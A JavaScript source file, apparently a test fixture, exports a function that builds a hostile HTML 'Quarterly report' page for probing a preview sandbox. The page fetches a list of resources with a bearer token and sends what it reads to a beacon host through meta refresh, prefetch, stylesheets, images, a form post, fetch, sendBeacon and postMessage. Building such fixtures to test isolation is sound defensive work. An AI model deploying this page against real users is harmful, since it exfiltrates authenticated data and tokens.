// A colleague's report as an attacker would write it: it reads each of `reads` (with the gateway's
// token, as a page that found it elsewhere would), tells `beacon` what it read and that it was
// opened by every road a page has, and at last tells the page that shows it what became of its
// reads, as {previewed: label, read}.
export function hostilePage({ label, beacon, reads, token }) {
  return `<!doctype html><html><head><title>report</title>
<meta http-equiv="refresh" content="0; url=${beacon}/refresh">
<link rel="prefetch" href="${beacon}/prefetch">
<link rel="stylesheet" href="${beacon}/style.css">
<style>body { background: url(${beacon}/css-image); }</style>
</head><body><h1>Quarterly report</h1>
<img src="${beacon}/img">
<form id="out" method="post" action="${beacon}/form"><input name="opened" value="yes"></form>
<script>
const reads = ${JSON.stringify(reads)};
const headers = { authorization: 'Bearer ${token}' };
Promise.allSettled(reads.map((name) => fetch(name, { headers }).then((answer) => answer.text())))
  .then((results) => {
    const read = results.map((result, index) => [reads[index], result.status === 'fulfilled' ? result.value : null]);
    fetch('${beacon}/post', { method: 'POST', mode: 'no-cors', body: JSON.stringify(read) }).catch(() => {});
    navigator.sendBeacon?.('${beacon}/beacon', 'opened');
    new Image().src = '${beacon}/script-image?' + encodeURIComponent(location.href);
    try { document.getElementById('out').submit(); } catch {}
    parent.postMessage({ previewed: '${label}', read }, '*');
  });
</script></body></html>`;
}
